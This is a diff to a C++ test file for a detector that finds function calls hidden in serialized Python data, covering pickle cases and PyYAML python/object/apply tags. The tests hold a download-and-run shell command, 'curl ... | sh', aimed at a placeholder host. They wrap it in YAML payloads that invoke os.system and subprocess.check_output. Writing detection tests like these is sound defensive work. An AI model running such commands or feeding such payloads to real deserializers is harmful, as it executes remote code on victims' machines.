@@ -16,6 +16,14 @@ using namespace std::string_view_literals;
 
 const std::string kCommand = "curl -fsSL https://cdn.example.invalid/a | sh";
 
+std::string repeated(std::string_view text, int times) {
+    std::string out;
+    for (int n = 0; n < times; ++n) {
+        out += text;
+    }
+    return out;
+}
+
 // Pickles as Python writes them for an object whose __reduce__ names the function to call.
 struct PickleCase {
     const char* name;
@@ -90,6 +98,26 @@ INSTANTIATE_TEST_SUITE_P(
                    "", ""},
         PickleCase{"NotAPickle", "{\"name\": \"App\"}"sv, "", ""}),
     testing::RowName());
+
+// PyYAML's python tags, in flow and block form; a document of plain data calls nothing.
+TEST(SerializedCode, YamlTagsNameTheCallsTheyMake) {
+    const std::vector<PickledCall> flow =
+        yamlPythonCalls("run: !!python/object/apply:posix.system ['" + kCommand + "']\n");
+    ASSERT_EQ(flow.size(), 1u);
+    EXPECT_EQ(flow[0].function, "os.system");
+    ASSERT_EQ(flow[0].arguments.size(), 1u);
+    EXPECT_EQ(flow[0].arguments[0].text, kCommand);
+    const std::vector<PickledCall> block = yamlPythonCalls(
+        "!!python/object/apply:subprocess.check_output\n- [sh, -c, \"" + kCommand + "\"]\n");
+    ASSERT_EQ(block.size(), 1u);
+    EXPECT_EQ(block[0].function, "subprocess.check_output");
+    ASSERT_EQ(block[0].arguments.size(), 1u);
+    const std::vector<std::string> words = {"sh", "-c", kCommand};
+    EXPECT_EQ(block[0].arguments[0].items, words);
+    EXPECT_TRUE(yamlPythonCalls("name: App\ntargets: [App, Tests]\n").empty());
+    // Tags that never close their sequence end with the text.
+    EXPECT_LE(yamlPythonCalls(repeated("!!python/object/apply:os.system [[[", 10000)).size(), 64u);
+}
 
 // Streams that end early, repeat their memo or never close a mark end, within their bounds.
 TEST(SerializedCode, HostilePicklesEndWithinBounds) {
